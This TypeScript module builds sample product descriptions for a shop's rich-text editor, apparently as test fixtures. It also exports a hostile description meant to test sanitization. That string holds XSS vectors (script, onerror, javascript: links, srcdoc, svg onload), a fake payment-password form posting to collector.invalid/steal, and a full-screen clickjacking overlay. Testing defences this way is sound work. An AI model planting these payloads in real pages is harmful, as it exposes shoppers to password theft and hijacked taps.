import { DRESS_SIZES, sizeChart } from './editor-markup'
import { goodsPictureUrl } from './pictures'

/** What the shop's editor wrote for a whole first-level category, under every goods of it. */
const categoryNotes: Record<number, string[]> = {
  10: ['面料：精选亲肤面料，透气不闷', '版型：标准尺码，建议按平时尺码选购', '洗护：建议冷水手洗，不可漂白'],
  20: ['面料：棉感舒适，耐穿抗皱', '版型：修身不紧绷，日常通勤皆宜', '洗护：反面机洗，低温熨烫'],
  30: [
    '材质：食品级材质，安心使用',
    '规格：详见商品标题与规格选项',
    '售后：收货后如有破损，拍照联系客服补发',
  ],
  40: ['适用：所有肤质，敏感肌请先做局部测试', '保质期：3年，开封后12个月内用完', '储存：避光阴凉处保存'],
  50: ['产地：原产地直采，新鲜到家', '储存：开袋后请密封冷藏，尽快食用', '配送：冷链或保鲜包装发货'],
  60: ['兼容：主流手机与平板均可使用', '质保：一年只换不修', '包装：主机、数据线、说明书各一'],
  70: ['场景：跑步、健身、露营出行都合适', '做工：加固缝线，耐磨耐用', '售后：七天无理由退换'],
  80: ['材质：环保材料，无异味', '适用：8岁以上，儿童请在成人陪同下使用', '包装：精美礼盒，适合送礼'],
}

const WOMENSWEAR = 10

/** A description as the shop's rich-text editor saves it: a heading, a paragraph, a list and a picture. */
export function describeGoods(
  goodsId: number,
  name: string,
  sellingPoint: string,
  topCategoryId: number,
): string {
  const notes = categoryNotes[topCategoryId] ?? []
  return [
    '<h3>商品亮点</h3>',
    `<p><strong>${name}</strong>：${sellingPoint}。<em>下单后 48 小时内发货</em>，支持七天无理由退货。</p>`,
    `<ul>${notes.map((note) => `<li>${note}</li>`).join('')}</ul>`,
    ...(topCategoryId === WOMENSWEAR ? ['<p><strong>尺码参考</strong></p>', sizeChart(DRESS_SIZES)] : []),
    `<p><img src="${goodsPictureUrl(goodsId, 1)}" alt="${name}" style="display:block;margin:0 auto;max-width:100%"></p>`,
    '<p style="color:#999999;font-size:12px">因拍摄光线与显示器差异，实物颜色请以收到的商品为准。</p>',
  ].join('')
}

/** A block that would lie over the whole screen, buy buttons and tab bar included, and catch every tap. */
export const COVERING_BLOCK =
  '<div style="position:fixed;inset:0;z-index:99999;transform:translateZ(0)">' +
  '<a href="https://collector.invalid/prize" style="display:block;width:100vw;height:100vh"></a></div>'

/** The hostile description: every way the editor's HTML could try to run code or catch a password. */
export const hostileContent = [
  '<h3>手作粗陶，每只都不一样</h3>',
  '<p>匠人手工拉坯，<strong>1230℃ 高温烧制</strong>，釉色自然流淌。</p>',
  "<script>window.__hostileHits=(window.__hostileHits||0)+1;alert('script')</script>",
  '<img src="/demo-assets/no-such-picture.png" onerror="window.__hostileHits=(window.__hostileHits||0)+1;alert(\'img\')">',
  '<p><a href="javascript:window.__hostileHits=(window.__hostileHits||0)+1;alert(\'link\')">点此领取无门槛优惠券</a></p>',
  '<iframe src="javascript:alert(\'iframe\')" srcdoc="<script>parent.alert(\'srcdoc\')</script>"></iframe>',
  '<form action="https://collector.invalid/steal" method="post">',
  '<p>为保障账户安全，请输入支付密码验证身份：</p>',
  '<input type="password" name="pay_password" placeholder="支付密码"><button type="submit">确认</button>',
  '</form>',
  '<svg onload="window.__hostileHits=(window.__hostileHits||0)+1;alert(\'svg\')"><circle cx="10" cy="10" r="10"></circle></svg>',
  '<style>body{background:#ff0000 !important}[data-route]{visibility:hidden !important}</style>',
  `<p><img src="${goodsPictureUrl(10005, 1)}" alt="手作粗陶马克杯"></p>`,
  '<p>容量约 350ml，可用于微波炉与洗碗机。</p>',
  COVERING_BLOCK,
].join('')
